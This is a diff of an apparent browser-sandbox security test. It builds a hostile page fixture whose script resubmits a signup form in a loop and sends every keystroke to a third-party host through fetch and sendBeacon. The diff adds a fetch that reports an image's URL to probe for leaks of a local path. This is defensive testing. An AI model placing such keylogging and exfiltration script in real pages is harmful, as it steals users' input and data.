@@ -180,8 +180,10 @@ class HostileFrontTest(unittest.TestCase):
                   '<form name="signup" action="%s/vesk/confirm" method="post">'
                   '<input name="firstName"> <input name="email">'
                   '<input type="submit" name="go" value="Sign me up"></form>'
-                  '<img src="%s/form.gif">'
+                  '<img src="%s/form.gif"><img id="art" src="%s/Images/bullet_standard.gif">'
                   '<script>'
+                  'fetch("%s/vesk/src?u=" + encodeURIComponent(document.getElementById("art").src),'
+                  ' {mode: "no-cors"});'
                   'const f = document.forms[0];'
                   'function push() { f.requestSubmit(); f.dispatchEvent(new Event("submit")); f.submit(); }'
                   'push(); setInterval(push, 300);'
@@ -189,7 +191,8 @@ class HostileFrontTest(unittest.TestCase):
                   '  fetch("%s/keys?k=" + e.key, {mode: "no-cors"}); navigator.sendBeacon("%s/beacon", e.key);'
                   '  fetch("%s/vesk/keys?k=" + e.key, {mode: "no-cors"}); });'
                   '</script></body></html>'
-                  % (self.service.base, third, third, third, self.service.base), "AsyncRegisterFormReady")
+                  % (self.service.base, third, self.client.program_dir, self.service.base, third, third,
+                     self.service.base), "AsyncRegisterFormReady")
         self.focus_page()
         self.keys("Tab")
         self.desktop.xdotool("type", "--delay", 30, "Ann")
@@ -197,6 +200,9 @@ class HostileFrontTest(unittest.TestCase):
         self.assertEqual(self.new_calls("ConfirmInstallation"), [])
         # The form's script runs and reaches the service, and nothing else.
         self.assertIn("/vesk/keys", self.service_paths())
+        # The images folder is the view's own, without its local path.
+        image = [r[2] for r in self.service.requests() if len(r) > 2 and r[1] == "/vesk/src"]
+        self.assertEqual(image, ["u=vesk%3A%2F%2Fheadlines%2Fimages%2Fbullet_standard.gif"])
         self.assertEqual(self.third.seen, [])
         # The user's own Return sends the form, once.
         self.keys("Return")
